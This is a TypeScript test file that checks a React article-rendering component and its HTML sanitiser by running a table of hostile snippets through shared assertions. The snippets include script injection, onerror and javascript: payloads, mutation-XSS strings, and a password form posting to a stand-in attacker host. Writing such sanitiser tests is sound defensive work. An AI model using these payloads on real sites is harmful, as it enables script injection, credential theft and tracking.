/*
 * Renders article bodies and inspects the resulting nodes, so the sanitiser and the component are
 * tested together. A table of hostile snippets goes through one common set of checks, each snippet
 * in its own test. A mixed body then shows what must survive, what loses its address and which
 * taps open something. One policy with two permitted picture origins serves all of them.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { RichText } from './RichText';
import type { ArticlePolicy } from './sanitizeArticle';

/**
 * Serves both as the base for relative addresses and as a permitted picture origin, so
 * "/media/missing.png" resolves to an address that may load.
 */
const OWN = 'http://localhost:3000';
/**
 * Permitted for pictures but not the base, so a body reaches it only with an absolute address.
 */
const MEDIA = 'https://media.corvanta.example';
/**
 * A single object for the whole file: RichText sanitises again when the policy's identity changes,
 * and here only the HTML should cause that.
 */
const policy: ArticlePolicy = { base: `${OWN}/`, pictureOrigins: [OWN, MEDIA] };

/** Tricks for running code or reaching another address from markup, each on its own. */
const HOSTILE: [string, string][] = [
  ['a script', '<script>window.ran = "script"</script>'],
  ['an error handler', '<img src="x.png" onerror="window.ran = 1" alt="Manifesto">'],
  ['event handlers', '<p onclick="window.ran = 2" onmouseover="window.ran = 3">Hover me</p>'],
  ['a javascript: link', '<a href="javascript:window.ran=4">js link</a>'],
  ['a mixed-case link', '<a href="JaVaScRiPt&colon;window.ran=5">link</a>'],
  ['an entity-encoded link', '<a href=" &#106;avascript:window.ran=6">link</a>'],
  ['a data: link', '<a href="data:text/html,<script>window.ran=7</script>">data link</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">link</a>'],
  [
    'SVG',
    '<svg onload="window.ran=8"><a xlink:href="javascript:window.ran=9"><text>svg</text></a><image href="https://evil.example/svg.png"/></svg>',
  ],
  [
    'a MathML mutation',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.ran=10&gt;">',
  ],
  ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.ran=11>"></noscript>'],
  [
    'a form mutation',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.ran=12>',
  ],
  [
    'a form',
    '<form action="https://evil.example/steal"><p>Enter your password</p><input name="password"><button formaction="https://evil.example/go">Go</button></form>',
  ],
  ['a frame', '<iframe src="https://evil.example/frame"></iframe>'],
  [
    'embedded objects',
    '<object data="https://evil.example/obj"></object><embed src="https://evil.example/e">',
  ],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/style.css">'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a style element', '<style>body { background: url(https://evil.example/bg.png) }</style>'],
  ['a style attribute', '<div style="background-image: url(https://evil.example/inline.png)">styled</div>'],
  ['a foreign picture', '<img src="https://evil.example/pixel.gif" alt="tracker">'],
  ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>" alt="inline">'],
  [
    'a source set',
    '<img src="https://media.corvanta.example/a.png" srcset="https://evil.example/big.png 2x">',
  ],
  [
    'media',
    '<video poster="https://evil.example/p.png" src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>',
  ],
  ['a table background', '<table background="https://evil.example/t.png"><tr><td>cell</td></tr></table>'],
  ['a template', '<template><img src=x onerror="window.ran=13"></template>'],
  ['clobbering names', '<p id="root" name="location">clobber</p><img name="getElementById">'],
];

/**
 * The names that may appear in the output. target and rel are not accepted from the body; the
 * sanitiser sets them itself on links that keep their address.
 */
const ALLOWED_ATTRIBUTES = new Set([
  'href',
  'src',
  'alt',
  'title',
  'width',
  'height',
  'colspan',
  'rowspan',
  'start',
  'target',
  'rel',
]);

/**
 * Returns the box around the body, so the checks see only nodes that came from the article. The
 * box is filled in a layout effect, which has run by the time render returns, so nothing has to be
 * awaited.
 */
function renderBody(html: string) {
  const { container } = render(<RichText html={html} policy={policy} />);
  return container.querySelector('.rich-text') as HTMLElement;
}

/**
 * The three links are, in order, kept, resolved against the base and stripped of their address.
 * The three pictures are resolved, stripped and kept. The expected lists below rely on this order.
 */
const BODY = [
  '<p>Manifestos were released <strong>this week</strong>.</p>',
  '<h2>Points</h2><ul><li>One</li><li>Two</li></ul>',
  '<a href="https://news.example/story" onclick="window.ran=1">safe link</a>',
  '<a href="/media/local-story">relative link</a>',
  '<a href="javascript:window.ran=2">js link</a>',
  '<img src="/media/missing.png" alt="Manifesto">',
  '<img src="https://evil.example/pixel.gif" alt="tracker">',
  `<img src="${MEDIA}/chart.png" alt="chart">`,
].join('');

describe('an article body', () => {
  it.each(HOSTILE)('with %s runs nothing and reaches no foreign address', (_trick, html) => {
    const body = renderBody(html);
    // None of these tags is on the sanitiser's list, so a single match means that an element got
    // through.
    expect(
      body.querySelectorAll(
        'script, style, svg, math, form, input, button, iframe, object, embed, link, meta, base, template, noscript, video, audio, image',
      ),
    ).toHaveLength(0);
    // Collects attribute names from every element, so a failure prints the names that should not
    // be there.
    const attributes = [...body.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name));
    expect(attributes.filter((name) => !ALLOWED_ATTRIBUTES.has(name))).toEqual([]);
    // URL gets no base here and throws on a relative address, so this step also requires that
    // surviving addresses were made absolute.
    const addresses = [...body.querySelectorAll('[src], [href]')].map(
      (el) => new URL(el.getAttribute('src') ?? el.getAttribute('href') ?? ''),
    );
    // Links are held to the picture origins too. That works because no hostile snippet holds an
    // ordinary web link that would rightly be kept. The source set case still leaves its src on
    // the media origin.
    expect(addresses.filter((url) => ![OWN, MEDIA].includes(url.origin))).toEqual([]);
    // Catches content that lost its tags but stayed as readable text, such as the source of a
    // script or the password prompt of the form.
    expect(body.textContent).not.toMatch(/window\.ran|password/);
    // A surviving onerror attribute would show up here as a function.
    for (const img of body.querySelectorAll('img')) expect(img.onerror).toBeNull();
    // Snippets that assign this property would leave a value if they ran during rendering.
    expect((window as { ran?: unknown }).ran).toBeUndefined();
  });

  it('keeps the text markup; links keep an address only when the app may open it, pictures only from the allowed origins', () => {
    const body = renderBody(BODY);
    expect(body.querySelector('strong')?.textContent).toBe('this week');
    expect(body.querySelector('h2')?.textContent).toBe('Points');
    expect([...body.querySelectorAll('li')].map((li) => li.textContent)).toEqual(['One', 'Two']);

    // getAttribute gives the stored text, or null when the attribute is gone. The href property
    // would give an empty string for a missing address.
    const links = [...body.querySelectorAll('a')].map((a) => [
      a.textContent,
      a.getAttribute('href'),
      a.getAttribute('target'),
      a.getAttribute('rel'),
    ]);
    expect(links).toEqual([
      ['safe link', 'https://news.example/story', '_blank', 'noopener noreferrer'],
      // Relative addresses point at the backend.
      ['relative link', `${OWN}/media/local-story`, '_blank', 'noopener noreferrer'],
      // A dangerous link stays as text without an address.
      ['js link', null, null, null],
    ]);
    // The alternative text is read along with the address because it must outlive it: the foreign
    // picture becomes ['tracker', null].
    const pictures = [...body.querySelectorAll('img')].map((img) => [img.alt, img.getAttribute('src')]);
    expect(pictures).toEqual([
      ['Manifesto', `${OWN}/media/missing.png`],
      ['tracker', null],
      ['chart', `${MEDIA}/chart.png`],
    ]);
  });

  it('a tap on an allowed link opens it outside the app; a tap on a dropped one opens nothing', () => {
    renderBody(BODY);
    // fireEvent answers false when the default action (following the link in the app frame) was prevented.
    expect(fireEvent.click(screen.getByText('safe link'))).toBe(false);
    // The dropped link is still an anchor, so the click handler prevents the default action first
    // and only then stops at the missing href.
    expect(fireEvent.click(screen.getByText('js link'))).toBe(false);
    // This text lies outside any link, so the handler returns early.
    fireEvent.click(screen.getByText('this week'));
    // Exact equality covers all three taps: only the first may have added an address.
    expect(globalThis.fakePlatform.opened).toEqual(['https://news.example/story']);
  });

  it('a new body replaces the old one', () => {
    const { container, rerender } = render(<RichText html="<p>first</p>" policy={policy} />);
    // Only html differs from the first render, so this shows that the effect runs for a new body
    // and swaps the old nodes out instead of appending to them.
    rerender(<RichText html="<p>second</p>" policy={policy} />);
    expect(container.querySelector('.rich-text')?.innerHTML).toBe('<p>second</p>');
  });
});
